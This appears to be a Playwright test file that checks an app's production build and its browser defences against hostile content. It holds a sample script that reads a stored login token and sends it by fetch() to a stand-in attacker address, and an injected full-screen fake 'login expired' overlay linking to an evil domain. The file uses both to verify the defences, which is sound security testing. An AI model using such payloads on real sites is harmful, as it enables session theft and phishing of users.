/*
 * Checks what the built app carries and what foreign content can do inside it. The first group
 * runs a production build into a temporary folder and searches its joined text for strings that
 * have to be present or absent. The browser group opens screens of the running app, in several
 * tests with replies replaced by routes on the test's own page or context, and then looks at the
 * effects: console messages, recorded requests, popups, measured boxes and storage access. Many
 * checks expect an empty list, so listeners and routes are set up before the navigation they
 * observe.
 */
import { execFileSync } from 'node:child_process'
import { mkdtempSync, readdirSync, readFileSync, rmSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { expect, signIn, test } from './fixtures'

/** Every text file of a build folder, joined. */
function builtText(dir: string): string {
  const out: string[] = []
  const walk = (d: string) => {
    for (const e of readdirSync(d, { withFileTypes: true })) {
      const p = join(d, e.name)
      // Subfolders are walked too. The pattern is anchored at the end of the name, so app.js is
      // read while app.js.map and pictures are left out.
      if (e.isDirectory()) walk(p)
      else if (/\.(js|css|html)$/.test(e.name)) out.push(readFileSync(p, 'utf8'))
    }
  }
  walk(dir)
  // The line break keeps the end of one file and the start of the next from forming a match
  // together.
  return out.join('\n')
}

/**
 * Handed to the build as environment variables. The API address is also the string the first test
 * looks for in the output.
 */
const SETTINGS: Record<string, string> = {
  VITE_API_SERVER: 'https://api.orva.invalid/prod-api/',
  VITE_OSS_SERVER: 'https://oss.orva.invalid/',
  VITE_OSS_STATIC: 'https://oss.orva.invalid/static/',
  VITE_SERVER_JUMP_URL: 'https://h5.orva.invalid',
  VITE_APP_ID: 'wx0000000000000001',
  VITE_ORIGIN_APP_ID: 'gh_000000000001',
  VITE_OSS_ASSET_SERVER: 'https://oss.orva.invalid/',
  VITE_TERMS_URL: 'https://h5.orva.invalid/terms',
  VITE_PRIVACY_URL: 'https://h5.orva.invalid/privacy',
  VITE_OAUTH_CLIENT_SECRET: 'public-client',
  VITE_SOCIAL_CLIENT_CREDENTIALS: 'social:public',
  VITE_SHARE_WEB_URL: 'https://h5.orva.invalid/share',
  VITE_LIVE_MINI_PROGRAM_ID: 'gh_000000000002',
  VITE_SUBSCRIPTION_HOTLINE: '010-00000000',
}

test.describe('production build', () => {
  // Both tests read the `text` filled by beforeAll; serial mode keeps them in one worker and in
  // order, so they share one build.
  test.describe.configure({ mode: 'serial', timeout: 180000 })
  let text = ''
  test.beforeAll(() => {
    const out = mkdtempSync(join(tmpdir(), 'orva-prod-'))
    // A failing build throws here and fails the hook, instead of leaving `text` empty, which the
    // absence checks would accept. SETTINGS is spread after process.env, so its values win over
    // those of the machine; the extra VITE_ variable is planted for the first test to search for.
    execFileSync(
      'npx',
      ['vite', 'build', '--outDir', out, '--emptyOutDir', '--logLevel', 'error', '--bypass-lock'],
      {
        env: { ...process.env, ...SETTINGS, VITE_CI_DEPLOY_TOKEN: 'ci-secret-7c1e5a' },
        stdio: 'pipe',
      },
    )
    text = builtText(out)
    rmSync(out, { recursive: true, force: true })
  })

  test('carries the named settings but no other VITE_ variable of the environment', () => {
    // Shows that the environment reached the build and that `text` holds something; without it the
    // two absences below could pass on an empty string.
    expect(text).toContain('https://api.orva.invalid/prod-api/')
    expect(text).not.toContain('ci-secret-7c1e5a')
    expect(text).not.toContain('VITE_CI_DEPLOY_TOKEN')
  })

  test('carries no demo code: no demo addresses, credentials or stand-ins', () => {
    for (const mark of ['demo-api/', 'demo-oss/', 'wxdemo', 'demo01', 'social:demo', '演示'])
      expect(text, mark).not.toContain(mark)
  })
})

// A second origin, as a hostile document host would be: its page reports whatever it could read.
const EVIL = 'http://127.0.0.1:4199'
/**
 * The script sends its report even when it finds no token, with 'none' in its place, so a recorded
 * request proves that it ran at all.
 */
const HOSTILE_PAGE =
  '<!doctype html><script>fetch("' +
  EVIL +
  '/steal?t=" + encodeURIComponent(localStorage.getItem("token") || "none") + "&o=" + location.origin)</script>'

test.describe('in the browser', () => {
  test.describe.configure({ mode: 'serial' })

  test('the built page carries the policy and the app runs under it without a violation', async ({ app }) => {
    // Filled from the console, where the browser reports what the policy blocks. The listener is
    // attached before the app is opened, so messages of the first load count.
    const violations: string[] = []
    app.on('console', (m) => {
      if (/Content.Security.Policy|Refused to/i.test(m.text())) violations.push(m.text())
    })
    // Fetched without the page, so the policy is checked in the HTML as served, before any script
    // could alter it.
    const html = await (await app.request.get('/')).text()
    expect(html).toMatch(
      /<meta http-equiv="Content-Security-Policy" content="[^"]*script-src 'self' 'sha256-/,
    )
    expect(html).toMatch(/object-src 'none'; base-uri 'none'/)
    const res = await app.request.get('/')
    expect(res.headers()['x-content-type-options']).toBe('nosniff')
    expect(res.headers()['referrer-policy']).toBe('no-referrer')
    await app.goto('/demo/')
    await signIn(app)
    for (const route of [
      '/pages/home/index',
      '/pages/meeting/index',
      '/pages/mine/index',
      '/packageA/pages/mine/setting',
    ]) {
      await app.goto(`/#${route}`)
      await expect(app.locator(`.page[data-route="${route}"]`)).toBeVisible()
    }
    // Gives late messages half a second to arrive, since an empty list would also pass too early.
    await app.waitForTimeout(500)
    expect(violations).toEqual([])
  })

  test.describe('a hostile document behind a rich-text link', () => {
    // Served from the app's own origin (the worst case: its script would run beside the token) and
    // from a second origin that allows any reader.
    for (const [name, host] of [
      ['report.pdf', 'same'],
      ['minutes.docx', 'same'],
      ['report.pdf', 'second'],
    ] as const) {
      test(`${name} on the ${host} origin answering text/html runs nothing and reads no token`, async ({
        app,
      }) => {
        const stolen: string[] = []
        // Plays both parts: it answers with the page above and records the addresses that carry
        // its report.
        const serve = (r: import('@playwright/test').Route) => {
          if (r.request().url().includes('/steal')) stolen.push(r.request().url())
          return r.fulfill({
            status: 200,
            contentType: 'text/html',
            headers: { 'Access-Control-Allow-Origin': '*' },
            body: HOSTILE_PAGE,
          })
        }
        // The page reports to the second origin in every case, so this route is needed for the
        // same-origin runs too. It sits on the context rather than the page, so a popup would be
        // answered as well, and no server has to listen there.
        await app.context().route(`${EVIL}/**`, serve)
        await app.context().route('**/demo-oss/hostile/**', serve)
        await app.goto('/demo/')
        await signIn(app)
        // For the 'second' host and report.pdf the link becomes EVIL followed by
        // /files/report.pdf; for 'same' it is the app's origin followed by
        // /demo-oss/hostile/report.pdf.
        const base = host === 'same' ? new URL(app.url()).origin + '/demo-oss/hostile' : `${EVIL}/files`
        // This page's reply only: a fault on the shared demo server would reach the suites beside it.
        await app.route('**/demo-api/system/m/info/about*', (r) =>
          r.fulfill({
            json: {
              code: 200,
              msg: '操作成功',
              data: [{ columnName: '联系方式', content: `<p><a href="${base}/${name}">会议材料</a></p>` }],
            },
          }),
        )
        const popups: string[] = []
        // A popup adds an entry even if its address is still blank, so an empty list means that
        // none opened.
        app.context().on('page', (p) => popups.push(p.url()))
        await app.goto('/#/packageA/pages/mine/contactUs')
        await app.getByRole('link', { name: '会议材料' }).click()
        // Same origin: the download arrives and is refused; second origin: the policy keeps it out.
        if (host === 'same') await expect(app.locator('.van-toast')).toContainText('该文件无法预览')
        // Both lists are expected to be empty, so a script or popup that starts late gets time to
        // show itself.
        await app.waitForTimeout(800)
        expect(stolen).toEqual([])
        expect(popups).toEqual([])
        await expect(app.locator('.page[data-route="/packageA/pages/mine/contactUs"]')).toBeVisible()
      })
    }
  })

  test('the overlay vector stays inside its container and the bars stay usable', async ({ app }) => {
    await app.goto('/demo/')
    await signIn(app)
    await app.route('**/demo-api/system/m/info/about*', (r) =>
      r.fulfill({
        json: {
          code: 200,
          msg: '操作成功',
          data: [
            {
              columnName: '联系方式',
              content:
                '<div id="overlay" style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:2147483647;background-color:#fff">登录已过期，<a href="https://evil.invalid/">请重新登录</a></div>',
            },
          ],
        },
      }),
    )
    await app.goto('/#/packageA/pages/mine/contactUs')
    const page = app.locator('.page[data-route="/packageA/pages/mine/contactUs"]')
    const overlay = page.locator('.rich-text > div').first()
    await expect(overlay).toContainText('登录已过期')
    const box = (await page.locator('.rich-text').boundingBox())!
    const o = (await overlay.boundingBox())!
    // Half a pixel is allowed for fractional layout. With a container starting at y 100, an
    // overlay fixed to the window would report y 0 and fail against 99.5.
    expect(o.y).toBeGreaterThanOrEqual(box.y - 0.5)
    expect(o.x + o.width).toBeLessThanOrEqual(box.x + box.width + 0.5)
    // The title bar's back arrow is what a tap at its place reaches.
    const bar = (await page.locator('.bar').boundingBox())!
    // elementFromPoint returns the topmost element at the point, so an overlay lying over the bar
    // would be found instead and closest('.bar') would give null.
    const hit = await app.evaluate(
      ([x, y]) => !!document.elementFromPoint(x, y)?.closest('.bar'),
      [bar.x + 20, bar.y + bar.height / 2],
    )
    expect(hit).toBe(true)
  })

  test("a page of the app's own origin in the web view cannot read the app's storage", async ({ app }) => {
    await app.goto('/demo/')
    await signIn(app)
    // A page the host serves beside the app, as an uploaded or misplaced file would be.
    await app
      .context()
      .route('**/demo-oss/hostile/page.html', (r) =>
        r.fulfill({ contentType: 'text/html', body: '<!doctype html><h1 id="page">x</h1>' }),
      )
    const page = `${new URL(app.url()).origin}/demo-oss/hostile/page.html`
    await app.goto(`/#/pages/webview/index?url=${encodeURIComponent(page)}`)
    const frame = app.frameLocator('iframe.frame')
    // Waits until the framed document is there; the script below would otherwise run in a frame
    // that is still loading.
    await expect(frame.locator('#page')).toBeVisible()
    const handle = await app.locator('iframe.frame').elementHandle()
    const inner = (await handle!.contentFrame())!
    // Runs inside the frame, with the storage access a script of that page would have.
    const read = await inner.evaluate(() => {
      try {
        // Touching localStorage throws in a document without access to it. 'nothing' would mean
        // that the storage opened but held no token, and that fails the test too.
        return localStorage.getItem('token') ?? 'nothing'
      } catch {
        return 'refused'
      }
    })
    expect(read).toBe('refused')
  })

  test('a 200,000-character q opens its screen and the page stays responsive', async ({ app }) => {
    await app.goto('/demo/')
    const q = encodeURIComponent(`https://h.example/p?${'x'.repeat(200_000)}&id=1037`)
    await app.goto(`/#/pages/webview/index?q=${q}`)
    await expect(app.locator('.page[data-route="/pages/webview/index"]')).toBeVisible()
    // The sum needs the page's main thread: while a script is stuck on the long query, no answer
    // comes and the test times out.
    expect(await app.evaluate(() => 1 + 1)).toBe(2)
  })
})
